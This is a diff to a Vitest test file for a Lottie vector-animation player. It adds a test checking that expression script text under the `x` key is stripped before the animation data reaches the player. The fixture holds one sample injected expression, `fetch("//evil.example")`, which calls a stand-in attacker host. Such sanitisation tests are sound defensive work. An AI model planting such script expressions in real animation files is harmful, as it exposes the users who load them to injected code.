@@ -1,11 +1,11 @@
 import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
 
 /** A stand-in for the player: records its items and lets a test deliver their events. */
-const items: { listeners: Map<string, () => void>; destroyed: number }[] = [];
+const items: { listeners: Map<string, () => void>; destroyed: number; params: { animationData: unknown } }[] = [];
 vi.mock('lottie-web/build/player/lottie_worker', () => ({
   default: {
-    loadAnimation: () => {
-      const item = { listeners: new Map<string, () => void>(), destroyed: 0 };
+    loadAnimation: (params: { animationData: unknown }) => {
+      const item = { listeners: new Map<string, () => void>(), destroyed: 0, params };
       items.push(item);
       return {
         addEventListener: (name: string, fn: () => void) => item.listeners.set(name, fn),
@@ -54,6 +54,15 @@ describe('playing a vector animation file', () => {
     expect(onComplete).toHaveBeenCalledOnce();
     animation.destroy();
     expect(items[0].destroyed).toBe(1);
+  });
+
+  it('hands the player the file without its expressions (script text under `x`)', async () => {
+    const position = { s: true, x: { a: 0, k: 10 }, y: { a: 0, k: 20 } };
+    const layer = { ty: 4, ks: { o: { a: 0, k: 100, x: 'fetch("//evil.example")' }, p: position } };
+    serve(200, { ...ANIMATION, layers: [layer] });
+    void playVectorAnimation(container, { path: '/a.json', loop: true }).catch(() => undefined);
+    await vi.waitFor(() => expect(items).toHaveLength(1));
+    expect(items[0].params.animationData).toEqual({ ...ANIMATION, layers: [{ ty: 4, ks: { o: { a: 0, k: 100 }, p: position } }] });
   });
 
   it('fails when nothing is shown in time, and destroys the item only once its first frame arrives', async () => {
